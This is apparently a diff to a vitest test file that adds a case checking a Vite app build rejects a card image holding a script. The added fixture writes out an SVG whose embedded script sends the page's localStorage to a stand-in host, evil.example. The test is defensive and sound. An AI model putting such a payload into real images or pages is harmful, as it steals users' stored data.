@@ -2,7 +2,7 @@
 // Real builds: a faulty definition stops `vite build` with each message printed once and no stack; a held-out
 // definition builds an app that carries nothing of the sample app.
 import { spawnSync } from 'node:child_process';
-import { mkdtempSync, readdirSync, readFileSync, writeFileSync } from 'node:fs';
+import { cpSync, mkdtempSync, readdirSync, readFileSync, writeFileSync } from 'node:fs';
 import { tmpdir } from 'node:os';
 import { join, relative, resolve } from 'node:path';
 import { beforeAll, describe, expect, it } from 'vitest';
@@ -70,6 +70,23 @@ describe('vite build of a faulty definition', () => {
         return undefined;
       },
       'activities[1].title: "" is blank',
+    ],
+    [
+      'a card picture that runs a script when opened',
+      (d: AppDefinitionInput) => {
+        // The held-out pictures, and an SVG card picture that reads storage and sends it away.
+        const assets = mkdtempSync(join(tmpdir(), 'app-build-assets-'));
+        cpSync(join(fixtures, 'held-out-assets'), assets, { recursive: true });
+        writeFileSync(
+          join(assets, 'cards/evil.svg'),
+          '<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"><script>fetch("//evil.example/?"+JSON.stringify(localStorage))</script></svg>',
+        );
+        d.assetFolder = assets;
+        const text = JSON.stringify(d).replace('"cards/north-sound.png"', '"cards/evil.svg"');
+        expect(text).toContain('cards/evil.svg');
+        return text;
+      },
+      'could run code or load from outside: a <script> element',
     ],
     [
       'a definition nested without end',
